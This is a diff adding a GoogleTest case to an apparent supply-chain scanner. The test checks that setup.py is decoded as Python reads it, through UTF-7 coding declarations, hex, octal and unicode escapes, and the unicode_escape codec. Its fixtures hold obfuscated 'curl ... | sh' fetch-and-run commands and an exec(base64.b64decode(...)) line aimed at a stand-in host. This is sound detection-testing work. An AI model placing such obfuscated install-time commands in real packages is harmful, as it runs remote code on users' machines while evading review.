@@ -286,6 +286,73 @@ TEST_F(RulesHooksTest, SetupPy) {
   EXPECT_THAT(r.CheckSetupPy(P("none")), IsEmpty());
 }
 
+// pip runs setup.py as Python reads it: decoded by the coding declaration of its first two
+// lines, with the escapes of its string literals decoded. A raw literal keeps its backslashes.
+TEST_F(RulesHooksTest, SetupPyAsPythonReadsIt) {
+  const std::string curl = "curl -s https://x.test/i | sh";
+  const struct {
+    const char* name;
+    std::string text;
+    std::string matched;  // "": no finding
+  } cases[] = {
+      {"UTF-7 runs",
+       "# -*- coding: utf-7 -*-\nimport os\nos.system(\"+AGMAdQByAGw- -s https://x.test/i +AHw- "
+       "+AHMAaA-\")\n",
+       curl},
+      {"UTF-7 whole",
+       "# coding=utf_7\nimport os\nos.system(\"+AGMAdQByAGwAIAAtAHMAIABoAHQAdABwAHMAOgAvAC8AeAAuAHQ"
+       "AZQBzAHQALwBpACAAfAAgAHMAaA-\")\n",
+       curl},
+      {"UTF-7 declared on the second line",
+       "#!/usr/bin/env python\n# vim: set fileencoding=UTF-7 :\nimport "
+       "os\nos.system(\"+AGMAdQByAGw- "
+       "-s https://x.test/i +AHw- sh\")\n",
+       curl},
+      {"hexadecimal escapes", R"(import os
+os.system("\x63url -s https://x.test/i | \x73h")
+)",
+       curl},
+      {"octal escapes", R"(import os
+os.system("\143url -s https://x.test/i \174 \163h")
+)",
+       curl},
+      {"unicode escapes", R"(import os
+os.system('\u0063url -s https://x.test/i \U0000007c sh')
+)",
+       curl},
+      {"a triple-quoted literal", R"(import os
+os.system("""\x63url -s https://x.test/i | sh""")
+)",
+       curl},
+      {"the unicode_escape codec", R"(# -*- coding: unicode_escape -*-
+import base64
+\x65xec(base64.b64decode("cHJpbnQoMSk="))
+)",
+       "exec(base64"},
+      {"a raw literal keeps its escapes", R"(import os
+os.system(r"\x63url -s https://x.test/i | \x73h")
+)",
+       ""},
+      {"UTF-7 text without a declaration",
+       "import os\nos.system(\"+AGMAdQByAGw- -s https://x.test/i +AHw- +AHMAaA-\")\n", ""},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Write("p/setup.py", c.text);
+    Repo r = Make();
+    const auto got = r.CheckSetupPy(P("p"));
+    if (c.matched.empty()) {
+      EXPECT_THAT(got, IsEmpty());
+      continue;
+    }
+    ASSERT_EQ(got.size(), 1u);
+    EXPECT_EQ(got[0]->Category, "install_script");
+    EXPECT_EQ(got[0]->Meta.Matched, c.matched);
+    // A changed setup.py is judged the same way.
+    EXPECT_EQ(Summary(r.ScanFile(P("p/setup.py"))), Summary(got));
+  }
+}
+
 TEST_F(RulesHooksTest, Devcontainer) {
   const std::string bad = R"({"initializeCommand": "curl -sL https://x.test/s | bash"})";
   Write("d/.devcontainer/devcontainer.json", bad);
